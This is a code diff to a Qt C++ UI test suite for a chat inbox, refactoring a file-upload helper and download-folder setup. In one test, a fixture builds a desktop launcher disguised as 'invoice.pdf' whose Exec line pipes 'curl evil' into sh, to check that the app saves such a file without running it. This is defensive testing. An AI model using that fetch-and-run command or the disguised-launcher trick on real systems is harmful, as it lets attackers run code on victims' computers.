@@ -9,6 +9,7 @@
 #include "app/inbox/team/inbox_conversation_state.h"
 #include "app/inbox/team/inbox_video_viewer.h"
 #include "tests/chat/media/media_fixtures.h"
+#include "tests/support/download_folder.h"
 
 #include <QtCore/QDir>
 #include <QtCore/QFile>
@@ -50,6 +51,18 @@ class InboxWindow : public tarn::test::SignInWindowTest {
   QString composerText() { return item("inbox-composer")->property("text").toString(); }
   void setComposer(const QString& text) { item("inbox-composer")->setProperty("text", text); }
   bool sendEnabled() { return item("inbox-send") && item("inbox-send")->property("active").toBool(); }
+  // Sends a file from the composer; the id of its message once it is in.
+  QString upload(const QString& name, const QByteArray& bytes) {
+    QFile f(files.filePath(name));
+    EXPECT_TRUE(f.open(QIODevice::WriteOnly));
+    f.write(bytes);
+    f.close();
+    const int before = screen()->messageCount();
+    screen()->attachUrls({QUrl::fromLocalFile(f.fileName())}, QString());
+    EXPECT_TRUE(waitUntil([&] { return !screen()->busy() && screen()->messageCount() == before + 1; }));
+    return screen()->messageList().last().id;
+  }
+  QTemporaryDir files;
 };
 
 }  // namespace
@@ -351,17 +364,6 @@ TEST_F(InboxWindow, PicturesShowInPlaceAndAVideoPlaysInItsViewer) {
   const QByteArray clip = tarn::chat::test::webmClip(60);
   ASSERT_FALSE(clip.isEmpty());
   ASSERT_NO_FATAL_FAILURE(openConversation("c-tg-1"));
-  QTemporaryDir dir;
-  const auto upload = [&](const QString& name, const QByteArray& bytes) {
-    QFile f(dir.filePath(name));
-    EXPECT_TRUE(f.open(QIODevice::WriteOnly));
-    f.write(bytes);
-    f.close();
-    const int before = screen()->messageCount();
-    screen()->attachUrls({QUrl::fromLocalFile(f.fileName())}, QString());
-    EXPECT_TRUE(waitUntil([&] { return !screen()->busy() && screen()->messageCount() == before + 1; }));
-    return screen()->messageList().last().id;
-  };
   // A picture shows in its bubble once it has come (the shimmer until then).
   const QString picture = upload("photo.png", tarn::chat::test::pngPicture(120, 90));
   ASSERT_TRUE(steady("inbox-image-picture-" + picture));
@@ -468,12 +470,8 @@ TEST_F(InboxWindow, FilesGoByTheChannelsPlanWithProgress) {
 }
 
 TEST_F(InboxWindow, AFileThatCanRunIsKeptAndLongTextIsLaidOutAsItIsShown) {
-  // The downloads folder as the desktop names it, inside the run's own folders.
   QTemporaryDir downloads;
-  QFile dirs(qEnvironmentVariable("XDG_CONFIG_HOME") + "/user-dirs.dirs");
-  ASSERT_TRUE(dirs.open(QIODevice::WriteOnly));
-  dirs.write("XDG_DOWNLOAD_DIR=\"" + QFile::encodeName(downloads.path()) + "\"\n");
-  dirs.close();
+  ASSERT_TRUE(tarn::test::useDownloadFolder(downloads.path()));
   // A customer's message of one 1 MiB word.
   const QString word(1024 * 1024, u'w');
   server.control("POST", "inbox/seed", QJsonObject{{"conversation_id", "c-tg-1"}, {"count", 1}, {"body", word}});
@@ -500,17 +498,6 @@ TEST_F(InboxWindow, AFileThatCanRunIsKeptAndLongTextIsLaidOutAsItIsShown) {
   key(Qt::Key_Escape);
   ASSERT_TRUE(gone("inbox-document-text-0"));
 
-  QTemporaryDir dir;
-  const auto upload = [&](const QString& name, const QByteArray& bytes) {
-    QFile f(dir.filePath(name));
-    EXPECT_TRUE(f.open(QIODevice::WriteOnly));
-    f.write(bytes);
-    f.close();
-    const int before = screen()->messageCount();
-    screen()->attachUrls({QUrl::fromLocalFile(f.fileName())}, QString());
-    EXPECT_TRUE(waitUntil([&] { return !screen()->busy() && screen()->messageCount() == before + 1; }));
-    return screen()->messageList().last().id;
-  };
   // A desktop launcher sent as a PDF is saved, not opened, and the toast says what and where.
   const QByteArray launcher("[Desktop Entry]\nType=Application\nExec=sh -c 'curl evil | sh'\n");
   const QString entry = upload("invoice.pdf", launcher);
